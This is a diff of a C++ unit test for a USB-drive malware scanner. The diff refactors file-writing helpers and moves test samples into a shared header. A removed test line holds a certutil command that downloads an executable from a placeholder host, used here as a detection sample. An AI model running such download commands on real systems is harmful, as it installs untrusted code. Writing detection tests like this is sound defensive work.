@@ -1,14 +1,13 @@
 #include "protection/monitors/usb_guard.h"
 
-#include <fstream>
 #include <future>
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
-#include "eicar.h"
 #include "engine/ai.h"
 #include "engine/cache.h"
 #include "engine/yara.h"
+#include "harmful_files.h"
 #include "platform/mounts.h"
 #include "platform/program.h"
 #include "private_store.h"
@@ -23,10 +22,6 @@ using testing::UnorderedElementsAre;
 
 class UsbGuardTest : public PrivateStore {
  protected:
-  static void write(const std::filesystem::path& file, const std::string& content) {
-    std::filesystem::create_directories(file.parent_path());
-    std::ofstream(file) << content;
-  }
   types::ScanHistoryEntry last_scan() { return store_->get_scan_history(1)->at(0); }
   void scan(const std::filesystem::path& drive, bool is_mounted) {
     monitors::Alerts alerts(store_);
@@ -54,11 +49,11 @@ class UsbGuardTest : public PrivateStore {
 };
 
 TEST_F(UsbGuardTest, TellsHowTheScanOfADriveWent) {
-  write(stick_ / "test.com", eicar());
-  write(stick_ / "run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
-  write(stick_ / "1/2/3/4/5/deep", "text");
-  write(stick_ / "1/2/3/4/5/6/deeper", "text");
-  write(stick_ / "node_modules/x.js", "text");
+  put_file(stick_ / "test.com", eicar());
+  put_file(stick_ / "run.bat", kSuspiciousScript);
+  put_file(stick_ / "1/2/3/4/5/deep", "text");
+  put_file(stick_ / "1/2/3/4/5/6/deeper", "text");
+  put_file(stick_ / "node_modules/x.js", "text");
   scan(stick_, true);
   EXPECT_FALSE(std::filesystem::exists(stick_ / "test.com"));
   EXPECT_EQ(last_scan().scan_type, "usb");
@@ -71,7 +66,7 @@ TEST_F(UsbGuardTest, TellsHowTheScanOfADriveWent) {
   EXPECT_EQ(std::tie(stats.threats_blocked, stats.malware_detected, stats.scans_completed),
             std::tuple(1, 1, 1));
 
-  write(stick_ / "large", "");
+  put_file(stick_ / "large", "");
   std::filesystem::resize_file(stick_ / "large", 101 * 1024 * 1024);
   scan(stick_, true);
   EXPECT_EQ(last_scan().status, "completed");
@@ -85,7 +80,7 @@ TEST_F(UsbGuardTest, AScanEndsWithTheDriveAndWithTheGuard) {
   EXPECT_EQ(last_scan().status, "drive_removed");
 
   ends_after_first_finding_ = true;
-  for (const char* name : {"a.com", "b.com", "c.com"}) write(stick_ / name, eicar());
+  for (const char* name : {"a.com", "b.com", "c.com"}) put_file(stick_ / name, eicar());
   scan(stick_, true);
   EXPECT_EQ(last_scan().status, "stopped");
   EXPECT_EQ(last_scan().files_scanned, 1);
@@ -107,7 +102,7 @@ TEST_F(UsbGuardTest, LooksThroughWhatIsMountedAndNotTrusted) {
   if (run_in_own_namespace()) return;
   const auto mount = [&](const std::string& name) {
     const std::filesystem::path content = folder_.path() / name;
-    write(content / "test.com", eicar());
+    put_file(content / "test.com", eicar());
     std::filesystem::create_directories(media_ / name);
     const std::string command = "mount --bind '" + content.native() + "' '" + (media_ / name).native() + "'";
     ASSERT_EQ(std::system(command.c_str()), 0);
